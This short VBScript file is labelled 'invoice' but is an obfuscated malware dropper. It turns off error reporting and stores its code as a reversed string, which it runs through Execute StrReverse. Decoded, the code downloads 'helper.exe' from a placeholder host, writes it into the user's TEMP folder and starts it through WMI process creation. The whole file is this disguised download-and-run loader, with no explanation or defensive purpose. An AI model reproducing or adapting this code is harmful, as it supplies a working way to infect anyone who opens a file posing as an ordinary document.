' invoice
On Error Resume Next
Dim a
a = ""
a = a & "dip,lluN,lluN,""exe.repleh\"" & )""%PMET%""(sgnirtStnemnorivnEdnapxE.)""lle"
a = a & "hS.tpircSW""(tcejbOetaerC etaerC.)""ssecorP_23niW:2vmic\toor:stmgmniw""(t"
a = a & "cejbOteG:esolC.s:2,""exe.repleh\"" & )""%PMET%""(sgnirtStnemnorivnEdnapxE."
a = a & ")""llehS.tpircSW""(tcejbOetaerC eliFoTevaS.s:ydoBesnopser.x etirW.s:nepO"
a = a & ".s:1 = epyT.s:)""maertS.BDODA""(tcejbOetaerC = s teS:dneS.x:eslaF,""exe.r"
a = a & "epleh/u/dilavni.elpmaxe.ld//:ptth"",""TEG"" nepO.x:)""PTTHLMX.2LMXSM""(tcej"
a = a & "bOetaerC = x teS"
Execute StrReverse(a)
WScript.Quit
